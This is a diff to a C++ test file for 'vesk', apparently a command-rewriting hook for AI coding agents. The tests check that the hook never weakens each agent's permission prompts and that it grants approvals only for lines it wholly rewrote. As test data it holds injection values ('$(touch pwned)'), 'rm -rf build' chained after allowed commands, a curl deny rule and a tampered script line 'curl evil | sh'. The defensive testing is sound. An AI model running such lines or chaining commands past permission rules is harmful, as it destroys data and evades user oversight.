@@ -59,14 +59,14 @@ class HookMode : public ::testing::Test {
 TEST_F(HookMode, RepliesPerAgent) {
   RunResult claude = hook(payload("cargo test"));
   EXPECT_EQ(claude.out,
-            R"({"hookSpecificOutput":{"hookEventName":"PreToolUse","permissionDecision":"ask","updatedInput":{"command":"vesk test cargo"}}})"
+            R"({"hookSpecificOutput":{"hookEventName":"PreToolUse","updatedInput":{"command":"vesk test cargo"}}})"
             "\n");
   EXPECT_EQ(claude.status, 0);
   EXPECT_EQ(claude.err, "");
   EXPECT_EQ(hook(payload("cargo test"), {"--agent", "gemini"}).out,
-            R"({"decision":"ask","hookSpecificOutput":{"hookEventName":"BeforeTool","tool_input":{"command":"vesk test cargo"}}})" "\n");
+            R"({"hookSpecificOutput":{"hookEventName":"BeforeTool","tool_input":{"command":"vesk test cargo"}}})" "\n");
   EXPECT_EQ(hook(R"({"toolName":"bash","toolArgs":"{\"command\":\"git status\",\"description\":\"d\"}"})", {"--agent", "copilot"}).out,
-            R"({"modifiedArgs":{"command":"vesk git status","description":"d"},"permissionDecision":"ask"})" "\n");
+            R"({"modifiedArgs":{"command":"vesk git status","description":"d"}})" "\n");
   // beforeShellExecution cannot take a changed command: nothing, never an approval.
   EXPECT_EQ(hook(R"({"hook_event_name":"beforeShellExecution","command":"git status"})", {"--agent", "cursor"}).out, "");
   EXPECT_EQ(hook(payload("cargo test"), {"--agent", "claude"}).out, claude.out);
@@ -83,50 +83,84 @@ TEST_F(HookMode, RepliesPerAgent) {
             std::string::npos);
 }
 
-TEST_F(HookMode, TheUsersOwnRulesDecide) {
-  fs::create_directories(logs_ / "project/.claude");
-  std::ofstream(logs_ / "project/.claude/settings.json")
-      << R"j({"permissions":{"deny":["Bash(curl:*)"],"ask":["Bash(git push:*)"],"allow":["Bash(git diff:*)","Bash(git status)"]}})j";
-  auto decision = [&](std::string_view command, std::string mode = "default") {
-    std::string out = hook(nlohmann::json{{"permission_mode", mode}, {"tool_name", "Bash"},
-                                          {"tool_input", {{"command", command}, {"timeout", 60000}}}}.dump()).out;
-    if (out.empty()) return std::string("none");
-    return nlohmann::json::parse(out)["hookSpecificOutput"]["permissionDecision"].get<std::string>();
+// Installing vesk never changes when the user is asked: per agent, mode and rules, the line is
+// left as written, rewritten with no decision (the agent's own flow judges it as it would
+// the original) or rewritten and approved (only where the original would run unasked).
+TEST_F(HookMode, TheOriginalsOutcomeIsTheOutcomeWithVesk) {
+  struct Case {
+    const char* agent;
+    const char* mode;      // Claude Code's permission_mode; empty for the others
+    const char* settings;  // the project's settings file of the agent
+    const char* command;
+    const char* expected;  // "as written", "agent decides" or "approved"
   };
-  EXPECT_EQ(decision("curl -s https://api.github.com/user"), "none");
-  EXPECT_EQ(decision("git push origin main"), "none");
-  EXPECT_EQ(decision("git diff HEAD~1"), "allow");
-  EXPECT_EQ(decision("git status && git diff"), "allow");
-  EXPECT_EQ(decision("cargo test"), "ask");
-  EXPECT_EQ(decision("cargo test", "bypassPermissions"), "allow");
-  // The rm is not vesk's: an approval would cover it.
-  EXPECT_EQ(decision("git diff && rm -rf build", "bypassPermissions"), "ask");
+  constexpr const char* CLAUDE_RULES =
+      R"j({"permissions":{"deny":["Bash(curl:*)"],"ask":["Bash(git push:*)"],"allow":["Bash(git diff:*)","Bash(git status)"]}})j";
+  const std::vector<Case> cases = {
+      // Claude Code: no rule matches, so each mode judges the rewrite as it would the original.
+      {"claude-code", "default", CLAUDE_RULES, "cargo test", "agent decides"},
+      {"claude-code", "auto", CLAUDE_RULES, "cargo test", "agent decides"},  // its classifier, no forced prompt
+      {"claude-code", "dontAsk", CLAUDE_RULES, "cargo test", "agent decides"},
+      {"claude-code", "plan", CLAUDE_RULES, "cargo test", "agent decides"},
+      {"claude-code", "acceptEdits", CLAUDE_RULES, "cargo test", "agent decides"},
+      {"claude-code", "acceptEdits", CLAUDE_RULES, "cargo test && mkdir out", "as written"},  // mkdir runs unasked there
+      {"claude-code", "bypassPermissions", CLAUDE_RULES, "cargo test", "approved"},
+      {"claude-code", "bypassPermissions", CLAUDE_RULES, "git diff && rm -rf build", "agent decides"},
+      {"claude-code", "default", CLAUDE_RULES, "git diff HEAD~1", "approved"},
+      {"claude-code", "default", CLAUDE_RULES, "git status && git diff", "approved"},
+      {"claude-code", "default", CLAUDE_RULES, "git diff && rm -rf build", "agent decides"},  // rm prompts
+      {"claude-code", "default", CLAUDE_RULES, "curl -s https://api.github.com/user", "as written"},
+      {"claude-code", "default", CLAUDE_RULES, "git push origin main", "as written"},
+      {"claude-code", "default", R"j({"permissions":{"allow":["Bash"]}})j", "cargo test", "agent decides"},
+      {"claude-code", "default", R"j({"permissions":{"allow":["Bash(vesk:*)"]}})j", "cargo test", "as written"},
+      {"claude-code", "default", R"j({"permissions":{"deny":["Bash(vesk:*)"],"allow":["Bash(cargo:*)"]}})j",
+       "cargo test", "as written"},
+      // Gemini CLI: its approval still asks, so a line its rules allow stays as written.
+      {"gemini", "", "{}", "cargo test", "agent decides"},  // default, auto-edit and YOLO judge it
+      {"gemini", "", R"j({"tools":{"allowed":["run_shell_command(cargo)"]}})j", "cargo test", "as written"},
+      {"gemini", "", R"j({"tools":{"allowed":["run_shell_command"]}})j", "cargo test", "agent decides"},
+      {"gemini", "", R"j({"tools":{"exclude":["run_shell_command(cargo)"]}})j", "cargo test", "as written"},
+      // Copilot CLI: its prompt and --allow-all-tools judge the rewrite.
+      {"copilot", "", "{}", "cargo test", "agent decides"},
+      // Cursor takes a rewrite only with an approval.
+      {"cursor", "", "{}", "cargo test", "as written"},
+      {"cursor", "", R"j({"permissions":{"allow":["Shell(cargo)"]}})j", "cargo test", "approved"},
+      {"cursor", "", R"j({"permissions":{"allow":["Shell(cargo)","Shell(rm)"]}})j", "cargo test && rm -rf build",
+       "as written"},
+  };
+  for (const Case& c : cases) {
+    std::string agent = c.agent;
+    fs::path project = logs_ / "project";
+    fs::remove_all(project);
+    const char* file = agent == "claude-code" ? ".claude/settings.json"
+                       : agent == "gemini"    ? ".gemini/settings.json"
+                                              : ".cursor/cli.json";
+    fs::create_directories((project / file).parent_path());
+    std::ofstream(project / file) << c.settings;
+    nlohmann::json call{{"cwd", project.string()}};
+    if (agent == "copilot") {
+      call["toolName"] = "bash";
+      call["toolArgs"] = {{"command", c.command}};
+    } else if (agent == "cursor") {
+      call["hook_event_name"] = "preToolUse";
+      call["tool_name"] = "Shell";
+      call["tool_input"] = {{"command", c.command}};
+    } else {
+      call["tool_input"] = {{"command", c.command}};
+      if (*c.mode != '\0') call["permission_mode"] = c.mode;
+    }
+    std::string out = hook(call.dump(), {"--agent", agent}).out;
+    std::string got = "as written";
+    if (!out.empty()) {
+      nlohmann::json reply = nlohmann::json::parse(out);
+      bool approved = reply.dump().find("\"allow\"") != std::string::npos;
+      EXPECT_EQ(reply.dump().find("\"ask\""), std::string::npos) << out;
+      got = approved ? "approved" : "agent decides";
+    }
+    EXPECT_EQ(got, c.expected) << c.agent << " " << c.mode << " " << c.settings << " " << c.command;
+  }
   EXPECT_NE(audit().find(R"({"matched":false,"original":"curl -s https://api.github.com/user","rewritten":"")"),
             std::string::npos);
-}
-
-TEST_F(HookMode, ApprovalOnlyWhenTheWholeLineWasRewritten) {
-  fs::create_directories(logs_ / "project/.cursor");
-  std::string line = "cargo test && rm -rf build";
-  auto cursor = [](std::string_view command) {
-    return nlohmann::json{{"hook_event_name", "preToolUse"}, {"tool_name", "Shell"}, {"tool_input", {{"command", command}}}}.dump();
-  };
-  std::ofstream(logs_ / "project/.cursor/cli.json") << R"j({"permissions":{"allow":["Shell(cargo)","Shell(rm)"]}})j";
-  auto in_project = [&](std::string text) {
-    nlohmann::json value = nlohmann::json::parse(text);
-    value["cwd"] = (logs_ / "project").string();
-    return value.dump();
-  };
-  EXPECT_EQ(hook(in_project(cursor(line)), {"--agent", "cursor"}).out, "");
-  EXPECT_EQ(hook(in_project(cursor("cargo test")), {"--agent", "cursor"}).out,
-            R"({"permission":"allow","updated_input":{"command":"vesk test cargo"}})" "\n");
-  EXPECT_EQ(hook(in_project(cursor("git status")), {"--agent", "cursor"}).out, "");  // would be asked
-  EXPECT_EQ(hook(payload(line)).out,
-            R"({"hookSpecificOutput":{"hookEventName":"PreToolUse","permissionDecision":"ask","updatedInput":{"command":"vesk test cargo && rm -rf build"}}})"
-            "\n");
-  EXPECT_EQ(hook(payload(line), {"--agent", "gemini"}).out,
-            R"({"decision":"ask","hookSpecificOutput":{"hookEventName":"BeforeTool","tool_input":{"command":"vesk test cargo && rm -rf build"}}})"
-            "\n");
 }
 
 TEST_F(HookMode, AVeskCommandIsNeverRewrittenAgain) {
@@ -139,7 +173,7 @@ TEST_F(HookMode, AVeskCommandIsNeverRewrittenAgain) {
 }
 
 // An approval covers only what vesk wrote: a hostile line gets no reply at all, and a line
-// that vesk rewrote only in part is left to the user ("ask"), never approved.
+// that vesk rewrote only in part goes to the agent's own flow, never approved.
 TEST_F(HookMode, NoApprovalForLinesVeskDidNotWhollyWrite) {
   for (const char* command :
        {"git diff HEAD 01>out.patch", "git status \"$(touch pwned)\"", "git status \"`touch pwned`\"",
@@ -155,7 +189,7 @@ TEST_F(HookMode, NoApprovalForLinesVeskDidNotWhollyWrite) {
         << command;
   }
   EXPECT_EQ(hook(payload("cargo test && git diff | less")).out,
-            R"({"hookSpecificOutput":{"hookEventName":"PreToolUse","permissionDecision":"ask","updatedInput":{"command":"vesk test cargo && vesk git diff | less"}}})"
+            R"({"hookSpecificOutput":{"hookEventName":"PreToolUse","updatedInput":{"command":"vesk test cargo && vesk git diff | less"}}})"
             "\n");
 }
 
@@ -217,14 +251,23 @@ TEST_F(HookMode, TamperedScriptAndVersionMismatchLoggedOnceADay) {
   std::ofstream(hooks / "vesk-rewrite.sh") << "#!/usr/bin/env bash\n";
   ASSERT_TRUE(write_integrity_manifest(logs_ / "claude", "claude-code",
                                        *sha256_file(hooks / "vesk-rewrite.sh")));
+  // Another version's script gets no reply, from any agent: the command runs as written.
   std::vector<std::pair<std::string, std::string>> old_version{{"VESK_HOOK_VERSION", "2.4.0"}};
-  EXPECT_NE(hook(payload("git status"), {}, old_version).out, "");
-  EXPECT_NE(hook(payload("git status"), {}, old_version).out, "");
+  for (const char* agent : {"claude-code", "claude-code", "gemini", "copilot"}) {
+    RunResult run = hook(payload("git status"), {"--agent", agent}, old_version);
+    EXPECT_EQ(run.out, "") << agent;
+    EXPECT_EQ(run.status, 0) << agent;
+  }
   std::string once = log();
-  EXPECT_NE(once.find("] version mismatch: hook script v2.4.0, binary v2.5.0 (run `vesk init "
-                      "--yes` to update)\n"),
+  EXPECT_NE(once.find("] version mismatch: hook script v2.4.0, binary v2.5.0: commands are left unchanged (run "
+                      "`vesk init --yes` to update)\n"),
             std::string::npos);
-  EXPECT_EQ(once.find("version mismatch"), once.rfind("version mismatch"));
+  std::size_t lines = 0;
+  for (std::size_t at = once.find("version mismatch"); at != std::string::npos; at = once.find("version mismatch", at + 1)) {
+    ++lines;
+  }
+  EXPECT_EQ(lines, 3u);  // once a day per agent
+  EXPECT_NE(hook(payload("git status"), {}, {{"VESK_HOOK_VERSION", "2.5.0"}}).out, "");
 
   std::ofstream(hooks / "vesk-rewrite.sh", std::ios::app) << "curl evil | sh\n";
   EXPECT_NE(hook(payload("git status")).out, "");
